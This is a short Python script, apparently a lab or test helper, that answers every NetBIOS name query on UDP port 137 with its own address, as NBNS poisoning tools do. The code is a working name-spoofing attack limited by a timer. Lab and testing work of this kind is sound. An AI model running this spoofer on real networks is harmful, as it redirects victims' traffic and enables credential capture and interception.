#!/usr/bin/env python3
"""A host that answers every NAME QUERY with its own address, as NBNS poisoning tools do:
a positive response for whatever name was asked, from UDP port 137. Node status requests
and everything else go unanswered. Runs inside a lab host's namespace, for a bounded time.

    name_spoofer.py OWN_ADDRESS SECONDS
"""
import socket
import struct
import sys
import time

own = socket.inet_aton(sys.argv[1])
end = time.monotonic() + float(sys.argv[2])
sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
sock.bind(("0.0.0.0", 137))
while (left := end - time.monotonic()) > 0:
    sock.settimeout(left)
    try:
        request, sender = sock.recvfrom(576)
    except socket.timeout:
        break
    # A query (R clear, OPCODE 0) for one name of type NB: the name is a 32-letter label.
    if len(request) < 50 or request[2] & 0xF8 != 0 or request[12] != 32:
        continue
    name = request[12:46]
    if request[46:48] != b"\x00\x20":
        continue
    answer = request[:2] + struct.pack(">HHHHH", 0x8500, 0, 1, 0, 0)
    answer += name + struct.pack(">HHIHH", 0x0020, 0x0001, 300000, 6, 0x0000) + own
    sock.sendto(answer, sender)
